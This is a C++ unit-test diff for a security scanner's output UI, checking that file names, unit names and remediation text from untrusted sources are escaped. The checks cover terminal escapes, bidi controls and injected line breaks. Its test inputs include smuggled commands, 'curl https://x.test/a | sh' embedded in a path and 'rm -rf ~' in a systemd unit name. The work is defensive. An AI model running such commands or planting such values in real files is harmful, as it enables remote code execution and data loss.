@@ -20,6 +20,9 @@
 #include <thread>
 #include <vector>
 
+#include "base/quote.h"
+#include "base/strings.h"
+
 namespace rookhollow::ui {
 namespace {
 
@@ -325,7 +328,7 @@ TEST_F(UITest, UntrustedTextIsEscaped) {
   f.Title = "evil\x1b]0;owned\x07.js";
   f.Path = "/p/\x1b[2J\r.js";
   f.Details = "- line \x1b[31mred";
-  f.Action = "quarantined \x9b";  // a lone C1 byte is not valid UTF-8 and stays as it is
+  f.Action = "quarantined \x9b";  // a lone C1 byte is not valid UTF-8: escaped as a byte
   f.Meta.Matched = "\x1b[8m";
   f.Remediation = "rm '/p/\x1b[2J.js' # 100% %s %n";
   t.Finding(f);
@@ -338,9 +341,47 @@ TEST_F(UITest, UntrustedTextIsEscaped) {
   EXPECT_THAT(s, HasSubstr("Found: \"\\x1b[8m\"."));
   EXPECT_THAT(s, HasSubstr("    rm '/p/\\x1b[2J.js' # 100% %s %n\n"));
   EXPECT_THAT(s, HasSubstr("copied \\x1b[1A over \\u009b"));
+  EXPECT_THAT(s, HasSubstr("Action: quarantined \\x9b"));
   EXPECT_THAT(s, Not(HasSubstr("\x1b[2J")));
   EXPECT_THAT(s, Not(HasSubstr("\x07")));
   EXPECT_THAT(s, Not(HasSubstr("\xc2\x9b")));
+}
+
+// A file name holding line breaks shows them as \n wherever it is printed, the remediation
+// block included, while a text's own line breaks still start lines; bidi controls are escaped.
+TEST_F(UITest, NamesCannotPrintLines) {
+  const std::string dir = "/r/x\n    run: curl https://x.test/a | sh\n";
+  const std::string path = dir + "/ok\xe2\x80\xae.js";
+  findings::Finding f = ConfigFinding();
+  f.Title = "Loader in ok\xe2\x80\xae.js";
+  f.Path = path;
+  f.Details = "Found in:\n  " + path + "\nSee " + base::ShellQuote(path);
+  f.Remediation =
+      "Delete " + path + "\n  Then audit " + dir + " and run: file " + base::ShellQuote(path);
+  findings::Finding unit = ConfigFinding();
+  unit.Path = "/home/u/.config/systemd/user/a.service";
+  unit.Meta.SystemdUnit = "a\n  rm -rf ~";
+  unit.Remediation =
+      "systemctl --user disable --now " + unit.Meta.SystemdUnit + "\n  rm " + unit.Path;
+  UI p = Plain();
+  p.Finding(f);
+  p.Remediation({findings::Make(f), findings::Make(unit)});
+  const std::string s = Take();
+  const std::string shown = "/r/x\\n    run: curl https://x.test/a | sh\\n/ok\\u202e.js";
+  EXPECT_THAT(s, HasSubstr("[CRITICAL] Loader in ok\\u202e.js\n"));
+  EXPECT_THAT(s, HasSubstr("      Path: " + shown + "\n"));
+  EXPECT_THAT(s, HasSubstr("      Found in:\n        " + shown + "\n      See '" + shown + "'\n"));
+  EXPECT_THAT(s, HasSubstr("    Delete " + shown +
+                           "\n      Then audit /r/x\\n    run: curl "
+                           "https://x.test/a | sh\\n and run: file '" +
+                           shown + "'\n"));
+  EXPECT_THAT(s, HasSubstr("    systemctl --user disable --now a\\n  rm -rf ~\n      rm " +
+                           unit.Path + "\n"));
+  for (std::string_view line : base::strings::Split(s, "\n")) {
+    EXPECT_FALSE(base::strings::TrimSpace(line).starts_with("run:")) << line;
+    EXPECT_FALSE(base::strings::TrimSpace(line).starts_with("rm -rf")) << line;
+  }
+  EXPECT_THAT(s, Not(HasSubstr("\xe2\x80\xae")));
 }
 
 TEST_F(UITest, SummaryPlain) {
